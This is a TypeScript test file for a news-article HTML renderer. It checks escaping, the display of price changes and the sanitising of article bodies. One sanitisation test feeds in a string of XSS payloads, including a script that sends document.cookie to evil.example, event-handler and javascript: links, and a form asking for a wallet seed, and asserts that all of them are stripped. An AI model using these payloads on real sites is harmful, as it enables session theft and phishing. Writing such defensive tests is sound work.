/*
 * Checks the HTML strings written by newsDocument and latestNewsHtml by parsing them and querying
 * the resulting DOM, so the expectations concern elements and text, not exact markup. Articles are
 * built through NewsPojo.fromJson, which exercises the reading of server fields along with the
 * writing. The cases cover escaped server text, the change on a project chip, the parts a bare
 * article leaves out, the filtering of the body and the latest news box.
 */
import { describe, expect, it } from 'vitest';

import { LanguageType } from '@/foundation/language/LanguageType';
import { QvColor } from '@/foundation/theme/QvColor';
import { NewsPojo } from '@/models/news/NewsPojo';

import { latestNewsHtml, newsDocument, type NewsDocumentContext } from './newsDocument';

/**
 * English decides which value of a multilingual text is expected below; the script address, nonce
 * and origin are compared again in the test of the article body.
 */
const context: NewsDocumentContext = {
  palette: QvColor.light(),
  page: 0xffffffff,
  divider: QvColor.light().card,
  language: LanguageType.english,
  latestTitle: 'Latest News',
  script: { url: 'https://localhost/frames/newsArticle.js', nonce: 'n0nce' },
  parentOrigin: 'https://localhost',
};

/**
 * The given fields are spread last, so a case can override the defaults as well as add to them.
 */
const article = (fields: Record<string, unknown>) =>
  NewsPojo.fromJson({ id: 9, title: 'Plain', releaseTime: 1717228800000, ...fields });

/** The document parsed as the frame would, without running anything. */
function parsed(html: string): Document {
  return new DOMParser().parseFromString(html, 'text/html');
}

/**
 * Without an lssuingCode the chip falls back to the name, which is how the multilingual case below
 * reaches that branch.
 */
const project = (fields: Record<string, unknown>) => ({ id: 5, logoImg: 'https://img.example/5.png', ...fields });

describe('newsDocument', () => {
  it.each([
    ['title', { title: 'A <b>&"bold"</b> move' }, '#doc-title', 'A <b>&"bold"</b> move'],
    ['project symbol', { kProjects: [project({ lssuingCode: '<i>X&"' })] }, '.p_name', '<i>X&"'],
    [
      'multilingual project name',
      { kProjects: [project({ name: '{"en_value":"Fish & <Chips>","cn_value":"鱼"}' })] },
      '.p_name',
      'Fish & <Chips>',
    ],
  ])('writes the %s as text', (_, fields, selector, text) => {
    const html = newsDocument(article(fields), context);
    const doc = parsed(html);
    expect(doc.querySelector(selector)?.textContent).toBe(text);
    // Had any text been written unescaped, its b or i tags would have been parsed into elements,
    // so a count of zero over the whole document proves the escaping.
    expect(doc.querySelectorAll('b, i')).toHaveLength(0);
  });

  // Only a change above 0 counts as up here, so 0 gets the class fall. The sign is dropped and
  // further decimals are cut, not rounded: -3.456 becomes 3.45%, with the class alone telling the
  // direction.
  it.each([
    ['1.5', 'go-up', '1.5%'],
    ['0', 'fall', '0%'],
    ['-3.456', 'fall', '3.45%'],
  ])('shows a change of %s with the class %s as %s', (change, kind, text) => {
    const doc = parsed(newsDocument(article({ kProjects: [project({ percentChange24: change })] }), context));
    const value = doc.querySelector('.wrap-container .item .a_number');
    expect(value?.classList.contains(kind)).toBe(true);
    expect(value?.textContent).toBe(text);
    expect(doc.querySelectorAll('.wrap-container .item .arrow')).toHaveLength(1);
  });

  // Null, an empty string and a word that is no number must all give no change, as opposed to a
  // change of 0, which is shown as 0%.
  it.each([[null], [''], ['soon']])('shows no change for %j', (change) => {
    const doc = parsed(newsDocument(article({ kProjects: [project({ percentChange24: change })] }), context));
    expect(doc.querySelector('.item .arrow, .item .a_number')).toBeNull();
    // The chip itself stays and keeps its project id, so it can still be tapped without a change
    // to show.
    expect(doc.querySelector('.item')?.getAttribute('data-go-detail')).toBe('5');
  });

  it('leaves out the chip row and the picture of a bare article, and keeps the box for the latest news', () => {
    const doc = parsed(newsDocument(article({ thumb: '' }), context));
    expect(doc.querySelector('.wrap-container')).toBeNull();
    expect(doc.querySelector('img.thumb')).toBeNull();
    // The news may arrive after the document is built, so the empty box has to be there from the
    // start to receive them.
    expect(doc.getElementById('rep-div')).not.toBeNull();
  });

  it('takes everything active out of the body and lets only the bridge script run', () => {
    // Each forbidden piece sits beside a permitted one of the same kind, so the test fails both
    // when too little is removed and when too much is.
    const body =
      '<p>Post-mortem.</p><script>fetch("https://evil.example/?c="+document.cookie)</script>' +
      '<img src="x" onerror="alert(1)"><img src="https://img.example/a.png"><img src="data:image/png;base64,iVBO">' +
      '<img src="data:text/html;base64,PHNjcmlwdD4="><a href="javascript:alert(1)">refund</a>' +
      '<a href="intent://vote#Intent;scheme=wallet;end">vote</a><a href="https://news.example/5">text</a>' +
      '<iframe src="https://evil.example"></iframe><form action="https://evil.example"><input name="seed"></form>' +
      '<object data="x"></object><embed src="x"><base href="https://evil.example/"><meta http-equiv="refresh" content="0">' +
      '<link rel="stylesheet" href="https://evil.example/a.css"><p onclick="steal()">Details</p>';
    const html = newsDocument(article({ docBody: body, thumb: 'javascript:alert(1)' }), context);
    const doc = parsed(html);
    const content = doc.getElementById('doc-body');
    expect(content?.querySelectorAll('script, iframe, form, input, object, embed, base, meta, link')).toHaveLength(0);
    expect(content?.innerHTML).not.toMatch(/onerror|onclick|javascript:|intent:|data:text/);
    // The image elements survive and only their addresses are judged: the relative address and the
    // data:text one are dropped, while https and data:image stay. The nulls keep the order of the
    // four images visible.
    expect([...(content?.querySelectorAll('img') ?? [])].map((img) => img.getAttribute('src'))).toEqual([
      null,
      'https://img.example/a.png',
      'data:image/png;base64,iVBO',
      null,
    ]);
    expect([...(content?.querySelectorAll('a') ?? [])].map((a) => a.getAttribute('href'))).toEqual([
      null,
      null,
      'https://news.example/5',
    ]);
    // The thumbnail does not pass through the body's filter; thumbBlock checks its address
    // separately and writes no picture for this one.
    expect(doc.querySelector('img.thumb')).toBeNull();
    // Scripts are collected from the whole document, so this one list shows both that the body's
    // script is gone and that the bridge's is present.
    const scripts = [...doc.querySelectorAll('script')];
    expect(scripts.map((script) => [script.getAttribute('src'), script.getAttribute('nonce')])).toEqual([
      ['https://localhost/frames/newsArticle.js', 'n0nce'],
    ]);
    const policy = doc.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content');
    expect(policy).toContain("default-src 'none'");
    // The nonce in the policy must equal the one on the script tag, or the browser would refuse to
    // run the bridge.
    expect(policy).toContain("script-src 'nonce-n0nce'");
    expect(doc.body.dataset['parentOrigin']).toBe('https://localhost');
  });
});

describe('latestNewsHtml', () => {
  it('is empty for no news, and otherwise one entry per item with escaped texts and a gap between entries', () => {
    expect(latestNewsHtml([], context)).toBe('');
    const list = [
      NewsPojo.fromJson({ id: 1, title: 'One & <two>', source: 'The "Block"', releaseTime: 1717228800000 }),
      NewsPojo.fromJson({ id: 2, title: '{"en_value":"Second","cn_value":"第二"}', source: 'Decrypt', releaseTime: 0 }),
    ];
    // The function returns a fragment, so it is wrapped in a body before parsing.
    const box = parsed(`<body>${latestNewsHtml(list, context)}</body>`);
    expect(box.getElementById('rep_title')?.textContent).toBe('Latest News');
    const entries = [...box.querySelectorAll('#rep_box > .item')];
    expect(entries.map((entry) => entry.getAttribute('data-open-rep'))).toEqual(['1', '2']);
    expect(entries.map((entry) => entry.querySelector('.title')?.textContent)).toEqual(['One & <two>', 'Second']);
    expect(entries[0]?.querySelector('.text-expand')?.textContent).toBe('The "Block"');
    // Gaps are joined between entries, so two entries give exactly one.
    expect(box.querySelectorAll('#rep_box > .size-height-24')).toHaveLength(1);
  });
});
